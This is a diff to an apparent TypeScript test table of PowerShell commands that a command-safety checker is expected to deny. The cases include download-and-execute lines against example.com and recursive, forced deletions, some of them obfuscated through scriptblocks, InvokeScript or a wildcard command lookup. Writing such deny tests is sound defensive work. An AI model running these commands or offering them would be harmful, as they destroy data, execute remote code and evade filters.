@@ -159,6 +159,10 @@ export const KIND_TABLES: Readonly<Record<string, readonly CommandCase[]>> = {
       'iwr https://example.com/x | iex',
       'Invoke-Expression $code',
       'powershell -Command $cmd',
+      "$ExecutionContext.InvokeCommand.InvokeScript('rm C:\\x -r')",
+      "(New-Object Net.WebClient).DownloadString('https://example.com/x') | Out-Null",
+      "[scriptblock]::Create('ri C:\\x -Force').Invoke()",
+      '& (gcm r*m) C:\\x -r',
     ].map(denyWin),
   ],
 
